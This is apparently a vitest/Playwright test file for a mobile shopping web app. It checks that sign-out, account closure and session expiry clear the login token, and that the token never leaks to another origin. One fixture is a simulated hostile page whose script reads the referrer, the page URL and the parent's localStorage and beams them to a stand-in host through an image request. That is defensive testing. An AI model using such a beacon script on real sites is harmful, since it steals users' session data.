import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { serviceOf } from '../server/service/index.ts'
import { activeFrame, launchChromium, phoneContext, startJourney, type Journey } from './harness.ts'
import { watchSecrets } from './secrets.ts'

const USER_KEY = '_quillet_user_info'
/** Another origin: pictures and a page of it are shown in the app. */
const OUTSIDE = 'https://outside.example'
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64')

describe("the member's secrets", () => {
  let j: Journey
  // Filled for the whole suite and not emptied between tests, so checks tell the requests apart by
  // file name.
  const outside: { url: string; referer: string; body: string }[] = []
  const frame = () => activeFrame(j.page)
  const route = () => frame().getAttribute('data-route')
  const stored = () => j.page.evaluate((key) => localStorage.getItem(key), USER_KEY)
  const storage = () => j.page.evaluate(() => JSON.stringify({ ...localStorage }) + JSON.stringify({ ...sessionStorage }))

  // Changes the hash from inside the page, so the app keeps running with whatever it holds in
  // memory. The poll compares the path alone: /pages/notice/detail?id=OUT1 is awaited as
  // pages/notice/detail.
  async function open(url: string): Promise<void> {
    await j.page.evaluate((hash) => (window.location.hash = hash), `#${url}`)
    await expect.poll(route).toBe(url.replace(/^\//, '').split('?')[0])
  }

  async function signIn(mobile: string, password: string): Promise<string> {
    await open('/pages/public/login')
    await frame().locator('input[name=mobile]').fill(mobile)
    await frame().locator('input[name=password]').fill(password)
    await frame().locator('button[type=submit]').click()
    await expect.poll(route).toBe('pages/mall/newmall')
    // The token is read only after the mall screen shows, since the login must have been answered
    // and stored by then.
    return (JSON.parse((await stored())!) as { token: string }).token
  }

  // Waits until the dialog is hidden again, so that it cannot cover what the test clicks next.
  async function confirm(): Promise<void> {
    const dialog = j.page.locator('.app-confirm').last()
    await dialog.waitFor({ state: 'visible' })
    await dialog.locator('.van-dialog__confirm').click()
    await dialog.waitFor({ state: 'hidden' })
  }

  beforeAll(async () => {
    j = await startJourney()
    await j.page.route(`${OUTSIDE}/**`, (r) => {
      // Recorded before the reply is chosen, so every request counts whatever it is answered with.
      // The report picture ends in a query and gets the page markup instead, but only its address
      // matters.
      outside.push({ url: r.request().url(), referer: r.request().headers().referer ?? '', body: r.request().postData() ?? '' })
      if (r.request().url().endsWith('.png')) return r.fulfill({ contentType: 'image/png', body: PIXEL })
      // A page of another site, trying to learn what it can of the app that shows it.
      return r.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><p id="p">外部页面</p><script>
          let seen = document.referrer + ' ' + location.href
          try { seen += JSON.stringify(parent.localStorage) } catch (e) {}
          new Image().src = '${OUTSIDE}/report.png?' + encodeURIComponent(seen)
        </script>`,
      })
    })
    await j.page.goto(j.url)
    await activeFrame(j.page).and(j.page.locator('[data-route="pages/mall/newmall"]')).waitFor()
  })
  afterAll(async () => {
    await j?.close()
  })

  it('forgets the member when they sign out', async () => {
    const token = await signIn('13800138000', 'demo123')
    await open('/packageUser/pages/user/settings')
    await frame().getByRole('button', { name: '退出登录' }).click()
    await confirm()
    await expect.poll(route).toBe('pages/public/login')
    expect(await stored()).toBeNull()
    expect(await storage()).not.toContain(token)
    expect(j.sandbox.store.memberByToken(token)).toBeUndefined()
  })

  it('forgets the member when they close their account', async () => {
    // A member with nothing left in the account: closing one that still holds money is refused.
    const token = await signIn('13500021002', 'seed21002')
    // Closing an account is offered while the app is in store review.
    j.sandbox.store.menus.push({ menuNo: 'sysapp_web_review_state', name: '网页版审核状态', introduction: 'review' } as (typeof j.sandbox.store.menus)[number])
    await open('/packageUser/pages/user/settings')
    await frame().getByRole('button', { name: /注销/ }).click()
    await confirm()
    await expect.poll(route).toBe('pages/public/login')
    expect(await stored()).toBeNull()
    expect(await storage()).not.toContain(token)
    expect(j.sandbox.store.memberByToken(token)).toBeUndefined()
  })

  // Each row gives the words for the test's name and the step that makes the app speak to the
  // server again.
  it.each([
    ['a screen of the app asks', async () => open('/pages/cart/cart')],
    ['the app starts again', async () => j.page.reload()],
  ])('forgets the member when the server says the session has ended and %s', async (_when, next) => {
    const token = await signIn('13800138000', 'demo123')
    // Ends the session on the server alone; the browser still holds the token until its next
    // request is turned down.
    j.sandbox.store.signOut(token)
    await next()
    await expect.poll(stored).toBeNull()
    expect(await storage()).not.toContain(token)
  })

  it('sends the token to the application server only, with pictures and pages of another site shown', async () => {
    const token = await signIn('13800138000', 'demo123')
    j.sandbox.store.members.get('20001')!.headPath = `${OUTSIDE}/head.png`
    serviceOf(j.sandbox.store).addArticle({
      articleNo: 'OUT1',
      articleTitle: '外部图片',
      articleAuthor: '测试',
      articleSummary: '摘要',
      articleContent: `<p>正文</p><img src="${OUTSIDE}/article.png"><a href="${OUTSIDE}/link.html">外部链接</a>`,
    })
    await open('/pages/user/user')
    await expect.poll(() => outside.some((r) => r.url.endsWith('/head.png'))).toBe(true)
    await open('/pages/notice/detail?id=OUT1')
    await expect.poll(() => outside.some((r) => r.url.endsWith('/article.png'))).toBe(true)
    // Encoding keeps ?x=1 inside the url parameter, instead of letting it mix with the query of
    // the app's own route.
    await open(`/pages/public/website?url=${encodeURIComponent(`${OUTSIDE}/page.html?x=1`)}`)
    await expect.poll(() => outside.some((r) => r.url.includes('/report.png'))).toBe(true)
    // Filtering and comparing with an empty list makes a failure print the requests that carried
    // the token.
    expect(outside.filter((r) => `${r.url} ${r.referer} ${r.body}`.includes(token))).toEqual([])
    // The outside page learnt no more than the app's origin.
    const report = decodeURIComponent(outside.find((r) => r.url.includes('/report.png'))!.url)
    // The report holds the referrer, the page's own address and the parent's storage if it could
    // be read. A #/ would mean an app route leaked, and the key would mean storage did.
    expect(report).not.toContain('#/')
    expect(report).not.toContain(USER_KEY)
  })

  it('finds a password left in storage, so that a clean audit means something', async () => {
    const browser = await launchChromium()
    try {
      const context = await phoneContext(browser)
      const audit = watchSecrets(context, new URL(j.url).origin)
      const page = await context.newPage()
      await page.goto(`${j.url}#/pages/public/login`)
      await page.evaluate(() =>
        fetch('./tovarin-admin/api/member/appLogin', {
          method: 'POST',
          headers: { 'content-type': 'application/x-www-form-urlencoded' },
          body: 'mobileNo=13800138000&password=planted-secret&bindNo=10000',
        }),
      )
      await page.evaluate(() => sessionStorage.setItem('note', 'planted-secret'))
      expect((await audit.check()).found).toEqual([expect.stringContaining('a password in the storage')])
    } finally {
      await browser.close()
    }
  })
})
